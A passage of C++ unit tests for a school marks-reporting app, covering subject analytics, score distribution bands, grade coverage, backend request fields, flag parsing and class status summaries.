                                       Json{{"SubjectName", "No id"}}, Json{{"SubjectId", 3}}, "junk"});
    const Json learners = Json::array(
        {Json{{"name", "Ann"}, {"surname", "A"}, {"overallAverage", 30}, {"subjects", {{"1", {{"hasMarks", true}, {"weightedPercent", 30}}}, {"2", {{"hasMarks", true}, {"weightedPercent", 80}}}}}},
         Json{{"name", "Bo"}, {"surname", "B"}, {"overallAverage", 80}, {"subjects", {{"1", {{"hasMarks", true}, {"weightedPercent", 50}}}, {"2", {{"hasMarks", 1}, {"weightedPercent", 10}}}}}},
         Json{{"name", "Cy"}, {"overallAverage", 29.99}, {"subjects", {{"2", {{"hasMarks", true}, {"weightedPercent", 40}}}}}}});
    const QList<SubjectMetric> m = MarksAnalytics::subjectMetrics(subjects, learners);
    ASSERT_EQ(m.size(), 3);
    EXPECT_EQ(m[0].subjectName, "Art");
    EXPECT_EQ(m[0].average, 60);
    EXPECT_EQ(m[0].trend, QList<double>({55, 58.5, 61})); // carried by the reply
    EXPECT_EQ(m[1].subjectName, "Maths");
    EXPECT_EQ(m[1].average, 40);
    EXPECT_EQ(m[1].passRate, 50);
    EXPECT_EQ(m[1].topLearner, "Bo B");
    EXPECT_TRUE(m[1].trend.isEmpty()); // nothing carried, nothing drawn
    EXPECT_EQ(m[2].subjectName, "Subject");
    EXPECT_EQ(m[2].topLearner, "-");
    EXPECT_EQ(MarksAnalytics::subjectAccent(QString()), QColor(0x1E40AF));

    const Json noSchool = Json{{"summary", {{"schoolAverage", 0}}}};
    EXPECT_EQ(MarksAnalytics::classAverage(noSchool, m), 50); // (60 + 40) / 2
    EXPECT_EQ(MarksAnalytics::classAverage(Json{{"summary", {{"schoolAverage", "64.5"}}}}, m), 64.5);
    EXPECT_EQ(MarksAnalytics::focusSubject(m)->subjectName, "Maths");
    EXPECT_EQ(MarksAnalytics::topSubject(m)->subjectName, "Art");
    EXPECT_TRUE(MarksAnalytics::classTrend(noSchool).isEmpty());
    EXPECT_EQ(MarksAnalytics::learnerCount(noSchool, learners), 3);

    // Bands: each bound belongs to the band above; 0 and below are not counted.
    Json averages = Json::array();
    for (double v : {29.99, 30.0, 40.0, 50.0, 60.0, 70.0, 79.99, 80.0, 100.0, 0.0, -5.0})
        averages.push_back(Json{{"overallAverage", v}});
    const QHash<QString, int> counts = MarksAnalytics::distributionCounts(Json::object(), averages);
    const QHash<QString, int> expected = {{"0-29%", 1}, {"30-39%", 1}, {"40-49%", 1}, {"50-59%", 1},
                                          {"60-69%", 1}, {"70-79%", 2}, {"80-100%", 2}};
    EXPECT_EQ(counts, expected);
    const Json given = Json{{"distribution", Json::array({Json{{"range", "40-49%"}, {"count", 9}}})}};
    EXPECT_EQ(MarksAnalytics::distributionCounts(given, averages), (QHash<QString, int>{{"40-49%", 9}}));

    // Coverage per grade: six lowest rows, "R" first, grades without learners dropped.
    Json classes = Json::array();
    for (const char *g : {"12", "11", "10", "9", "8", "7", "R"})
        classes.push_back(Json{{"grade", g}, {"learnerCount", 10}, {"learnersWithMarks", 5}});
    classes.push_back(Json{{"Grade", "6"}, {"learnerCount", 0}});
    const QList<GradeMiniMetric> rows = MarksAnalytics::gradeMiniMetrics(classes, 7, 50);
    ASSERT_EQ(rows.size(), 6);
    EXPECT_EQ(rows[0].grade, "R");
    EXPECT_EQ(rows[1].grade, "7");
    EXPECT_EQ(rows[5].grade, "11");
    EXPECT_EQ(rows[0].value, 50);
    // A count past int's range leaves its class out, as one that is no number does: read as 0
    // learners, its 6 marked put the grade's coverage at 110%.
    Json odd = Json::array({Json{{"grade", "9"}, {"learnerCount", 10}, {"learnersWithMarks", 5}}});
    for (const Json &count : {Json(qint64(4294967296)), Json(1e300), Json("n/a")})
        odd.push_back(Json{{"grade", "9"}, {"learnerCount", count}, {"learnersWithMarks", 6}});
    odd.push_back(Json{{"grade", "9"}, {"learnerCount", 10}, {"learnersWithMarks", qint64(4294967296)}});
    const QList<GradeMiniMetric> oddRows = MarksAnalytics::gradeMiniMetrics(odd, 9, 50);
    ASSERT_EQ(oddRows.size(), 1);
    EXPECT_EQ(oddRows[0].value, 50);
    const QList<GradeMiniMetric> none = MarksAnalytics::gradeMiniMetrics(Json::array(), 0, 61);
    ASSERT_EQ(none.size(), 1);
    EXPECT_EQ(none[0].grade, "0");
    EXPECT_EQ(none[0].value, 61);

    EXPECT_EQ(MarksAnalytics::performanceColor(69.6), QColor(0xD97706));
    EXPECT_EQ(MarksAnalytics::percentText(69.6), "70%");
    EXPECT_EQ(MarksAnalytics::performanceColor(49.99), QColor(0xDC2626));
}

TEST_F(MarksReportsTest, AnalyticsAndClassStatusRequestsSendTheirFields) {
    backend.reply("getMarksOverview", Json{{"success", true}, {"data", Json::object()}});
    backend.reply("getClassMarksStatus", Json{{"success", true}, {"data", Json::object()}});
    await(MarksReportsService::fetchMarksAnalytics("2026", "0", std::nullopt, "Term2"));
    auto r = backend.last("getMarksOverview");
    EXPECT_EQ(r->field("Grade"), "0");
    EXPECT_EQ(r->field("Term"), "Term2");
    EXPECT_EQ(r->field("IncludeAnalytics"), "1");
    EXPECT_FALSE(r->hasField("TeacherId"));
    await(MarksReportsService::fetchClassMarksStatus("2026", true, QString(""), "Term1"));
    r = backend.last("getClassMarksStatus");
    EXPECT_EQ(r->field("ExcludeRegKlas"), "1");
    EXPECT_FALSE(r->hasField("TID"));
    await(MarksReportsService::fetchClassMarksStatus("2026", false, QString("2001"), "Term1"));
    r = backend.last("getClassMarksStatus");
    EXPECT_FALSE(r->hasField("ExcludeRegKlas"));
    EXPECT_EQ(r->field("TID"), "2001");
}

// A report card's flags in each form the backend sends them: a term released with 1 is shown.
TEST_F(MarksReportsTest, ReportCardFlagsReadInEveryForm) {
    const std::pair<Json, bool> forms[] = {{Json(true), true}, {Json(1), true},  {Json("1"), true}, {Json("true"), true},
                                           {Json(false), false}, {Json(0), false}, {Json("0"), false}, {Json(), false}};
    for (const auto &[flag, set] : forms) {
        EXPECT_EQ(ReportTermModel::fromJson(Json{{"released", flag}}).released, set) << flag.dump();
        EXPECT_EQ(SubjectMarkModel::fromJson(Json{{"hasMarks", flag}}).hasMarks, set) << flag.dump();
        EXPECT_EQ(ActivityMarkModel::fromJson(Json{{"absent", flag}}).absent, set) << flag.dump();
    }
}

TEST_F(MarksReportsTest, OverviewStatusGroupsSummaryAndFilters) {
    auto klas = [](const char *name, Json linked, Json setup, double completion, int entered, int learners = 20) {
        return Json{{"className", name},       {"hasSubjectLinked", linked}, {"hasMarksSetup", setup},
                    {"marksCompletion", completion}, {"totalMarksEntered", entered}, {"learnerCount", learners}};
    };
    const Json classes = Json::array({klas("A", false, true, 100, 5), klas("B", true, false, 0, 0),
                                      klas("C", true, true, 100, 0), klas("D", true, true, 99.9, 3),
                                      klas("E", true, true, 99.9, 0, 0), klas("F", 0, "0", 0, 0), "junk"});
    const QList<ClassMarksStatus> list = MarksOverviewRules::read(classes);
    ASSERT_EQ(list.size(), 6);
    QStringList statuses;
    for (const ClassMarksStatus &c : list)
        statuses << c.status();
    EXPECT_EQ(statuses, QStringList({"noSubject", "noSetup", "marksComplete", "marksIncomplete", "setupDone", "noSubject"}));
    QStringList groups;
    for (const StatusGroup &g : MarksOverviewRules::groups(list))
        groups << g.heading + QLatin1Char('=') + QString::number(g.classes.size());
    EXPECT_EQ(groups, QStringList({"Marks Complete=1", "Marks Incomplete=1", "Setup Done — No Marks=1", "No Marks Setup=1",
                                   "No Subject Linked=2"}));
    const MarksOverviewSummary s = MarksOverviewRules::summary(list);
    EXPECT_EQ(s.totalClasses, 6);
    EXPECT_EQ(s.classesWithoutSubject, 2);
    EXPECT_EQ(s.classesWithSetup, 3);
    EXPECT_EQ(s.classesWithoutSetup, 1);
    EXPECT_EQ(s.classesWithMarks, 2);
    EXPECT_EQ(s.totalLearners, 100);
    EXPECT_EQ(MarksOverviewRules::count(list, "withSetup"), 4); // A counts: set up without a subject
    EXPECT_EQ(MarksOverviewRules::count(list, "noSetup"), 1);
    EXPECT_EQ(MarksOverviewRules::count(list, "withMarks"), 2);
    EXPECT_EQ(MarksOverviewRules::filtered(list, "other").size(), 6);
    // The two flags in each form the backend sends them.
    const struct {
        Json linked, setup;
        const char *status;
    } forms[] = {{1, 1, "setupDone"},         {"1", "1", "setupDone"},  {"true", "true", "setupDone"},
                 {1, 0, "noSetup"},           {"1", "0", "noSetup"},    {1, false, "noSetup"},
                 {0, 1, "noSubject"},         {"0", "1", "noSubject"},  {Json(), Json(), "noSubject"}};
    for (const auto &f : forms) {
        const auto read = MarksOverviewRules::read(Json::array({klas("G", f.linked, f.setup, 0, 0)}));
        ASSERT_EQ(read.size(), 1);
        EXPECT_EQ(read[0].status(), f.status) << f.linked.dump() << " " << f.setup.dump();
    }
    EXPECT_EQ(list[4].accent(), QColor(0x9E9E9E)); // no learners
    EXPECT_EQ(list[3].expectedTotal(), 0);         // no criteria count
    // The share on a card: whole percents, but an incomplete class never reads 100%.
    const struct {
        double completion;
        const char *shown;
    } shares[] = {{99.9, "99%"}, {99.5, "99%"}, {100, "100%"}, {120, "120%"}, {89.7, "90%"}, {0.4, "0%"}};
    for (const auto &c : shares) {
        ClassMarksStatus klas;
        klas.marksCompletion = c.completion;
        EXPECT_EQ(klas.completionText(), c.shown) << c.completion;
    }
}

// The summary's learners are the classes' learners: a register class's subjects each come as a card
// of their own under its one class id, and its 26 learners counted once per card made 208.
TEST_F(MarksReportsTest, OverviewCountsEachClasssLearnersOnce) {
    const auto card = [](const char *klasId, const char *name, int learners) {
        return Json{{"klasId", klasId}, {"className", name}, {"hasSubjectLinked", true}, {"learnerCount", learners}};
    };
    Json register4A = Json::array();
    for (const char *subject : {"Maths", "English", "Afrikaans", "Science", "History", "Geography", "Life Skills", "Art"})
        register4A.push_back(card("601", (std::string(subject) + " 4A").c_str(), 26));
    const struct {
        const char *label;
        Json cards;
        int learners;
    } cases[] = {
        {"one register class, eight subjects", register4A, 26},
        {"two classes", Json::array({card("601", "Maths 4A", 26), card("601", "English 4A", 26), card("602", "Maths 5A", 24)}), 50},
        // A card read before the class list was whole counts the class's larger figure.
        {"one class, figures apart", Json::array({card("601", "Maths 4A", 25), card("601", "English 4A", 26)}), 26},
        // Cards without a class id cannot be told to be one class: each counts.
        {"no class ids", Json::array({card("", "Chess", 12), card("", "Choir", 30)}), 42},
        {"a class past int's range", Json::array({card("1", "A", std::numeric_limits<int>::max()), card("2", "B", 5)}),
         std::numeric_limits<int>::max()},
    };
    for (const auto &c : cases) {
        const QList<ClassMarksStatus> list = MarksOverviewRules::read(c.cards);
        const MarksOverviewSummary s = MarksOverviewRules::summary(list);
        EXPECT_EQ(s.totalLearners, c.learners) << c.label;
        EXPECT_EQ(s.totalClasses, int(c.cards.size())) << c.label; // every card is still listed
    }
}
